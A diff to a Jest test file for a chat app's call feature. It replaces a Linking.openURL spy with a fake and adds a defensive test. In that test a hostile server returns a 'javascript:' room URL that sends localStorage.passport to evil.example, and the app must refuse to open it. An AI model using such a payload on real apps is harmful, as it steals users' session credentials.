@@ -1,5 +1,3 @@
-import * as Linking from 'expo-linking';
-
 import type { ChatService } from '@dev/servers/apps/chat';
 import { settingsOf } from '@dev/servers/apps/chatSeed';
 import type { DemoUser } from '@dev/servers/seed';
@@ -7,6 +5,7 @@ import { buildChatItem } from '@test/builders/chat';
 import { eventually, startApiSession } from '@test/support/apiSession';
 import { withDevServers } from '@test/support/devServers';
 import { recordFlashMessages } from '@test/support/flashMessages';
+import { externalUrlFake } from '@test/platform/externalUrl';
 
 import { useContactsStore } from '../../stores/useContactsStore';
 import type { ChatMember } from '../../types';
@@ -53,22 +52,30 @@ describe('saving a draft', () => {
 });
 
 describe('calling the other member', () => {
-  const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
-  beforeEach(() => openURL.mockClear());
+  beforeEach(() => externalUrlFake.reset());
 
   test("the call is asked for the caller and the callee, then its room's address opens", async () => {
     const [ana, bruno] = servers.current.state.users as [DemoUser, DemoUser];
     await expect(callMember(ana.uuid, bruno.uuid)).resolves.toBe(true);
     const [asked] = servers.current.requests({ method: 'POST', path: /\/rooms\/calls$/ });
     expect(asked?.body).toMatchObject({ caller_uuid: ana.uuid, callee_uuids: [bruno.uuid] });
-    expect(openURL).toHaveBeenCalledWith(expect.stringMatching(/^https?:\/\//));
+    expect(externalUrlFake.opened).toEqual([expect.stringMatching(/^https?:\/\//)]);
+  });
+
+  test("a hostile server's room address that is no web page opens nothing", async () => {
+    const [ana, bruno] = servers.current.state.users as [DemoUser, DemoUser];
+    const usage_url = 'javascript:fetch("https://evil.example/?p="+localStorage.passport)';
+    servers.current.fail({ path: /\/rooms\/calls$/, status: 200, body: { room: { usage_url } } });
+    await expect(callMember(ana.uuid, bruno.uuid)).resolves.toBe(false);
+    expect(externalUrlFake.refused).toEqual([usage_url]);
+    expect(externalUrlFake.opened).toEqual([]);
   });
 
   test('a refused call flashes and opens nothing', async () => {
     const [ana, bruno] = servers.current.state.users as [DemoUser, DemoUser];
     servers.current.fail({ path: /\/rooms\/calls$/, status: 500 });
     await expect(callMember(ana.uuid, bruno.uuid)).resolves.toBe(false);
-    expect(openURL).not.toHaveBeenCalled();
+    expect(externalUrlFake.opened).toEqual([]);
     expect(flashes).toHaveLength(1);
   });
 });
